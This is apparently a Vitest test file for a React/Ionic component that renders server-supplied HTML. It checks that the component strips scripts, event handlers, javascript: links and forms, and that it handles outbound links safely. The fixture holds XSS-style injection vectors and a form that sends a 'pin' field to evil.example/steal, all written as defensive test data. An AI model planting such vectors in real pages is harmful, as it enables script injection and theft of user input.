import '@ionic/react/css/core.css';
import '@/theme/theme';
import { setupIonicReact } from '@ionic/react';
import { createRoot, type Root } from 'react-dom/client';
import { afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { externalLinks, FakeLinks, LINK_REFUSED } from '@/platform/external_link';
import { barTexts } from '@/test/message_bar';
import { resetKitOverlays } from './dialogs/message_bars';
import { ServerHtml } from './server_html';

const until = async (check: () => boolean, ms = 4000) => {
  const end = Date.now() + ms;
  while (!check()) {
    if (Date.now() > end) throw new Error('timed out');
    await new Promise((r) => setTimeout(r, 20));
  }
};

type Planted = Window & { __planted?: string[] };
const planted = () => (window as Planted).__planted ?? [];

const HTML = `<h2>Terms</h2>
<p>Read <a href="https://quibshop.ph/help">the help centre</a> or <a href="/privacy">our privacy page</a>.</p>
<img src="data:image/png;base64,broken" onerror="(window.__planted ||= []).push('img')">
<script>(window.__planted ||= []).push('script')</script>
<p onclick="(window.__planted ||= []).push('click')" onmouseover="(window.__planted ||= []).push('hover')">Tap me</p>
<a id="js" href="javascript:(window.__planted ||= []).push('js')">run</a>
<a id="mail" href="mailto:help@quibshop.ph">mail us</a>
<form action="https://evil.example/steal"><input name="pin"></form>`;

let root: Root | undefined;
let links: FakeLinks;
beforeAll(() => setupIonicReact({ mode: 'md' }));
beforeEach(() => {
  links = new FakeLinks();
  externalLinks.use(links);
  (window as Planted).__planted = [];
});
afterEach(async () => {
  root?.unmount();
  await resetKitOverlays();
});

async function mount(): Promise<HTMLElement> {
  const host = document.createElement('div');
  document.body.append(host);
  root = createRoot(host);
  root.render(<ServerHtml html={HTML} />);
  await until(() => host.querySelector('.quib-server-html h2') !== null);
  return host.querySelector('.quib-server-html') as HTMLElement;
}

describe('ServerHtml', () => {
  it('runs nothing the server planted and keeps no form', async () => {
    const view = await mount();
    (view.querySelector('p:nth-of-type(2)') as HTMLElement).click();
    (view.querySelector('p:nth-of-type(2)') as HTMLElement).dispatchEvent(
      new MouseEvent('mouseover', { bubbles: true }),
    );
    (view.querySelector('#js') as HTMLElement).click();
    // Time for a broken picture's error event to fire.
    await new Promise((r) => setTimeout(r, 200));
    expect(planted()).toEqual([]);
    expect(view.querySelector('script, form, [onerror], [onclick], [onmouseover]')).toBeNull();
    expect(links.opened).toEqual([]);
  });

  it('opens web links outside without leaving the page, and refuses other kinds', async () => {
    const view = await mount();
    const before = location.href;
    (view.querySelector('a[href^="https"]') as HTMLElement).click();
    (view.querySelector('a[href="/privacy"]') as HTMLElement).click();
    await until(() => links.opened.length === 2);
    expect(links.opened).toEqual(['https://quibshop.ph/help', `${location.origin}/privacy`]);
    (view.querySelector('#mail') as HTMLElement).click();
    await until(() => barTexts().includes(LINK_REFUSED));
    expect(links.opened).toHaveLength(2);
    expect(location.href).toBe(before);
  });
});
